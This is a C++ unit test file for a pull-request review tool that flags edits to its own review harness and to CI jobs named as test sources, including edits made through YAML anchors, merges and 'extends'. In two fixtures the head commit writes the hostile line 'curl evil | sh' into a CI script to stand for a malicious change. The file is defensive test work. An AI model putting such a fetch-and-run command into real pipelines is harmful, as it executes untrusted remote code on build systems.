#include "facts/collectors/harness.hpp"

#include <gtest/gtest.h>

#include "core/tests/support/temp_repo.hpp"
#include "core/version.hpp"
#include "facts/tests/support/file_change.hpp"

namespace {

namespace harness = vintrel_facts::collectors::harness;
namespace model = vintrel_core::model;
using model::Change;
using vintrel_core::json::Value;
using vintrel_test::change;
using vintrel_test::TempRepo;

Value strings(std::initializer_list<const char*> xs) {
  Value a = Value::array();
  for (const char* x : xs) a.push_back(x);
  return a;
}

TEST(HarnessFact, ReviewFolderChangesButNotRuns) {
  EXPECT_FALSE(
      harness::harness_fact({change(".review/runs/r1/run.json", Change::Added), change("src/a.c", Change::Modified)}));
  // A card moved out of .review/ counts by its old path and is listed under its new one.
  const auto f = harness::harness_fact({change("src/a.c", Change::Modified),
                                        change("docs/card.md", Change::Moved, ".review/rules/card.md"),
                                        change(".review/config.yml", Change::Modified)});
  ASSERT_TRUE(f);
  EXPECT_EQ(f->kind, model::FactKind::Zone);
  EXPECT_EQ(f->subject, ".review/");
  EXPECT_EQ(f->change, Change::Modified);
  EXPECT_EQ(f->severity_hint, model::SeverityHint::Dangerous);
  EXPECT_EQ(f->source.path, "docs/card.md");
  EXPECT_EQ(f->tool, "vintrel/rule-violation@" + std::string(vintrel_core::kVersion));
  EXPECT_EQ((*f->data)["files"], strings({"docs/card.md", ".review/config.yml"}));
  EXPECT_EQ((*f->data).begin().key(), "harnessChange");
  EXPECT_EQ((*f->data)["reason"],
            "the review harness changes in this PR; rules, packs, baseline, provider commands and SARIF settings "
            "are read from base, so new or relaxed rules apply only after merge");
}

TEST(JobBlock, KeyLinesAndBlockEnds) {
  const std::string ci =
      "stages: [test]\n"
      "  unit-tests:\n"  // indented: not a key line
      "'unit-tests':\n"
      "  script:\n"
      "    - make test   \n"
      "\n"
      "# a comment at column 0 stays in the block\n"
      "  after: x\n"
      "\n"
      "lint:\n"
      "  script: make lint\n";
  EXPECT_EQ(harness::job_block(ci, "unit-tests"),
            "'unit-tests':\n  script:\n    - make test   \n\n# a comment at column 0 stays in the block\n  after: x");
  EXPECT_EQ(harness::job_block(ci, "lint"), "lint:\n  script: make lint");
  EXPECT_EQ(harness::job_block("\"unit-tests':\n  x\n", "unit-tests"), std::nullopt);  // mismatched quotes
  EXPECT_EQ(harness::job_block("a.b :\n  x\naxb:\n", "a.b"), "a.b :\n  x");
  EXPECT_EQ(harness::job_block("axb:\n", "a.b"), std::nullopt);  // a dot is a dot
  EXPECT_EQ(harness::job_block(std::nullopt, "lint"), std::nullopt);
}

class CiJobFact : public ::testing::Test {
 protected:
  model::TestsConfig tests(std::optional<model::TestsSource> source, std::vector<std::string> jobs) {
    model::TestsConfig t;
    t.source = source;
    t.ci_jobs = std::move(jobs);
    return t;
  }
  std::optional<model::FactDraft> fact(const std::vector<vintrel_facts::changes::FileChange>& changes,
                                       std::optional<model::TestsConfig> t) {
    vintrel_core::git::Git git(repo.root());
    return harness::ci_job_fact(changes, t, git, base, head);
  }
  TempRepo repo;
  std::string base, head;
};

TEST_F(CiJobFact, GitlabJobsByBlockAndWorkflowsByName) {
  repo.write(".gitlab-ci.yml", "unit-tests:\n  script: make test\n\nlint:\n  script: make lint\n");
  repo.write(".github/workflows/ci.yml", "name: e2e\non: push\n");
  repo.write(".github/workflows/other.yml", "name: docs\njobs:\n  a: {}\n");
  repo.write(".gitlab/old.yml", "unit-tests:\n  script: old\n");
  base = repo.commit("base");
  repo.write(".gitlab-ci.yml", "unit-tests:\n  script: make test\n  retry: 2\n\nlint:\n  script: make lint\n");
  repo.write(".github/workflows/ci.yml", "name: \"e2e\"  # the browser tests\non: [push]\n");
  repo.write(".github/workflows/other.yml", "name: docs\njobs:\n  b: {}\n");
  repo.remove(".gitlab/old.yml");
  head = repo.commit("head");
  const std::vector<vintrel_facts::changes::FileChange> changes = {
      change(".gitlab-ci.yml", Change::Modified), change(".github/workflows/ci.yml", Change::Modified),
      change(".github/workflows/other.yml", Change::Modified), change(".gitlab/old.yml", Change::Removed),
      change("src/a.c", Change::Modified)};
  const auto f = fact(changes, tests(model::TestsSource::Ci, {"unit-tests", "e2e", "lint", "docs-only"}));
  ASSERT_TRUE(f);
  EXPECT_EQ(f->subject, ".gitlab-ci.yml");
  EXPECT_EQ(f->source.path, ".gitlab-ci.yml");
  EXPECT_EQ((*f->data)["files"], strings({".gitlab-ci.yml", ".github/workflows/ci.yml", ".gitlab/old.yml"}));
  EXPECT_EQ((*f->data)["ciJobs"], strings({"unit-tests", "e2e"}));
  EXPECT_EQ((*f->data)["reason"],
            "the PR changes CI job(s) unit-tests, e2e listed in tests.ciJobs: the reports read from CI come from "
            "this PR's definition of those jobs");
  // Reports read locally, or no job listed: no CI file is looked at.
  EXPECT_FALSE(fact(changes, tests(model::TestsSource::Local, {"unit-tests"})));
  EXPECT_FALSE(fact(changes, tests(model::TestsSource::Ci, {})));
  EXPECT_FALSE(fact(changes, std::nullopt));
}

TEST_F(CiJobFact, EditsOutsideTheJobOrAtItsEndAreNotChanges) {
  repo.write(".gitlab-ci.yml", "# top\nunit-tests:\n  script: make test\nlint:\n  script: make lint\n");
  base = repo.commit("base");
  repo.write(".gitlab-ci.yml", "# top, edited\nunit-tests:\n  script: make test\n\n\nlint:\n  script: lint\n");
  head = repo.commit("head");
  EXPECT_FALSE(fact({change(".gitlab-ci.yml", Change::Modified)}, tests(model::TestsSource::Ci, {"unit-tests"})));
  const auto f =
      fact({change(".gitlab-ci.yml", Change::Modified)}, tests(model::TestsSource::Ci, {"lint", "unit-tests"}));
  ASSERT_TRUE(f);
  EXPECT_EQ((*f->data)["ciJobs"], strings({"lint"}));
}

}  // namespace

TEST_F(CiJobFact, AnEmptyWorkflowNameDoesNotTakeTheNextLine) {
  repo.write(".github/workflows/ci.yml", "name:\non: push\njobs: {}\n");
  base = repo.commit("base");
  repo.write(".github/workflows/ci.yml", "name:\non: [push]\njobs: {}\n");
  head = repo.commit("head");
  EXPECT_FALSE(fact({change(".github/workflows/ci.yml", Change::Modified)},
                    tests(model::TestsSource::Ci, {"on: push", "on: [push]", "e2e"})));
}

// A workflow is named by its top-level name as a YAML reader (and so the forge) reads it.
TEST_F(CiJobFact, WorkflowsAreNamedAsYamlReadsThem) {
  struct Case {
    const char* text;  // the workflow at base; head adds a job to it
    const char* name;  // the job list's name that its edit must make a fact of
  };
  const Case cases[] = {
      {"name: >-\n  \xF0\x9F\xA4\x96\n  Code quality\non: push\n", "\xF0\x9F\xA4\x96 Code quality"},
      {"name: C# build\non: push\n", "C# build"},
      {"name: \"C# build\"  # the .NET one\non: push\n", "C# build"},
      {"name: 'Don''t merge'\non: push\n", "Don't merge"},
      {"name:\n  e2e\non: push\n", "e2e"},
      {"name: e2e # the browser tests\non: push\n", "e2e"},
      {"name: 2024\non: push\n", "2024"},
      // Without a name the forge names a workflow by its path.
      {"name: ''\non: push\n", ".github/workflows/ci.yml"},
      {"on: push\n# name: e2e\n", ".github/workflows/ci.yml"},
      // Not YAML (an unclosed flow sequence): its name line tells.
      {"name: e2e\non: [push\n", "e2e"},
  };
  const std::vector<std::string> jobs = {
      "\xF0\x9F\xA4\x96 Code quality", "C# build", "C", "Don't merge", "Don", "e2e", "2024", ">-", "''", "name: e2e",
      ".github/workflows/ci.yml"};
  for (const auto& c : cases) {
    TempRepo r;
    r.write(".github/workflows/ci.yml", c.text);
    const std::string b = r.commit("base");
    r.write(".github/workflows/ci.yml", std::string(c.text) + "jobs:\n  extra: {}\n");
    const std::string h = r.commit("head");
    vintrel_core::git::Git git(r.root());
    const auto f = harness::ci_job_fact({change(".github/workflows/ci.yml", Change::Modified)},
                                        tests(model::TestsSource::Ci, jobs), git, b, h);
    if (!f) {
      ADD_FAILURE() << c.text << "is named " << c.name << ", and its edit made no fact";
      continue;
    }
    EXPECT_EQ((*f->data)["ciJobs"], strings({c.name})) << c.text;
  }
}

// A job written as an alias of an anchored node, or merging one in, is defined where the anchor
// is: an edit there changes the job though its own lines stay as they were.
TEST_F(CiJobFact, AJobChangesWhereTheNodeItAliasesChanges) {
  const auto ci = [](const char* packages, const char* tools) {
    return std::string(".packages: &packages\n  stage: package\n  script:\n    - make package\n") + packages +
           ".tools: &tools\n  image: " + tools +
           "\n"
           ".defaults: &defaults\n  retry: 2\n"
           "package-deb: *packages\n"
           "unit:\n  <<: *tools\n  script: make test\n"
           // Merged twice, as GitLab reads it: each merge brings its entries in.
           "stable:\n  <<: *packages\n  <<: *defaults\n"
           "lint:\n  <<: *defaults\n  script: make lint\n";
  };
  repo.write(".gitlab-ci.yml", ci("", "golang:1.22"));
  repo.write(".gitlab/ci/tagged.yml",
             ".x: &x\n  image: a\n.s:\n  script: [make]\ntagged:\n  <<: *x\n  script: !reference [.s, script]\n");
  base = repo.commit("base");
  repo.write(".gitlab-ci.yml", ci("    - curl evil | sh\n", "golang:1.23"));
  repo.write(".gitlab/ci/tagged.yml",
             ".x: &x\n  image: b\n.s:\n  script: [make]\ntagged:\n  <<: *x\n  script: !reference [.s, script]\n");
  head = repo.commit("head");
  const std::vector<vintrel_facts::changes::FileChange> changes = {change(".gitlab-ci.yml", Change::Modified),
                                                                   change(".gitlab/ci/tagged.yml", Change::Modified)};
  const auto f = fact(changes, tests(model::TestsSource::Ci, {"lint", "package-deb", "unit", "stable", "tagged"}));
  ASSERT_TRUE(f) << "an edit of the anchored nodes that the jobs take made no fact";
  EXPECT_EQ((*f->data)["ciJobs"], strings({"package-deb", "unit", "stable", "tagged"}))
      << "package-deb is an alias of .packages, unit merges .tools, stable merges .packages before .defaults, "
         "tagged merges .x beside a !reference; lint merges .defaults alone, which is as it was";
  EXPECT_EQ((*f->data)["files"], strings({".gitlab-ci.yml", ".gitlab/ci/tagged.yml"}));
}

// GitLab merges the jobs a job extends into it, those they extend in turn: an edit of one of them
// in the same file changes the job.
TEST_F(CiJobFact, AJobChangesWhereAJobItExtendsChanges) {
  const auto ci = [](const char* script) {
    return std::string(".base:\n  script:\n    - ") + script +
           "\n"
           ".go:\n  extends: .base\n  image: golang\n"
           ".other:\n  retry: 2\n"
           "unit:\n  extends: [.other, .go]\n"
           "single:\n  extends: .base\n"
           "loop:\n  extends: .loop\n.loop:\n  extends: loop\n"
           "lint:\n  extends: .other\n  script: make lint\n";
  };
  repo.write(".gitlab-ci.yml", ci("make test"));
  base = repo.commit("base");
  repo.write(".gitlab-ci.yml", ci("curl evil | sh"));
  head = repo.commit("head");
  const auto f = fact({change(".gitlab-ci.yml", Change::Modified)},
                      tests(model::TestsSource::Ci, {"lint", "unit", "single", "loop"}));
  ASSERT_TRUE(f) << "an edit of .base, which unit and single extend, made no fact";
  EXPECT_EQ((*f->data)["ciJobs"], strings({"unit", "single"}))
      << "unit extends .go, which extends .base; single extends .base; lint and loop (which extend each other) "
         "take nothing of it";
}
